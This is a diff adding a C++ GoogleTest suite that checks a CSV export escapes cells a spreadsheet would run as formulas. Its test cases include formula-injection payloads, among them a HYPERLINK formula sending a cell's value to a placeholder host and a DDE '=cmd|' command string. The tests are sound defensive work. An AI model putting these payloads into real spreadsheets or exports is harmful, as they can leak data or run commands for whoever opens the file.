@@ -246,4 +246,39 @@ TEST(PrintTemplates, ShippedTemplatesStyleEveryClassOfThePage) {
     }
 }
 
+// Cells a spreadsheet would run as formulas stay text in CSV files; plain
+// numbers, signed ones too, stay numbers.
+struct CsvCellCase {
+    const char* name;
+    const char* line;
+    const char* written;
+};
+
+class CsvCells : public ::testing::TestWithParam<CsvCellCase> {};
+
+TEST_P(CsvCells, FormulasStayText) {
+    const CsvCellCase& c = GetParam();
+    EXPECT_EQ(CsvSafeLine(QString::fromUtf8(c.line), QStringLiteral("\t=")),
+              QString::fromUtf8(c.written));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Export, CsvCells,
+    ::testing::Values(
+        CsvCellCase{"hyperlink", "=HYPERLINK(\"http://x/?\"&B1)\t= 1",
+                    "'=HYPERLINK(\"http://x/?\"&B1)\t 1"},
+        CsvCellCase{"command", "=cmd|' /C calc'!A0\t= !ERR: Syntax error",
+                    "'=cmd|' /C calc'!A0\t !ERR: Syntax error"},
+        CsvCellCase{"at", "@SUM(B1)\t= 2", "'@SUM(B1)\t 2"},
+        CsvCellCase{"plusSum", "+1+1\t= 2.00", "'+1+1\t 2.00"},
+        CsvCellCase{"minusSum", "-2+3\t= 1.00", "'-2+3\t 1.00"},
+        CsvCellCase{"blanksFirst", "  =1+1\t= 2", "'  =1+1\t 2"},
+        CsvCellCase{"negativeResult", "2 - 5\t=    -3.00    ", "2 - 5\t    -3.00    "},
+        CsvCellCase{"negativeWithGroups", "-1 234.50\t= -1 234.50", "-1 234.50\t -1 234.50"},
+        CsvCellCase{"signedNumber", "+3\t= 3.00", "+3\t 3.00"},
+        CsvCellCase{"negativeAmountWithUnit", "x\t= -3.00 EUR", "x\t' -3.00 EUR"},
+        CsvCellCase{"ordinaryLine", "rent = 800 EUR\t= 800.00 EUR", "rent = 800 EUR\t 800.00 EUR"},
+        CsvCellCase{"textOnly", "Groceries", "Groceries"}),
+    [](const auto& info) { return std::string(info.param.name); });
+
 } // namespace
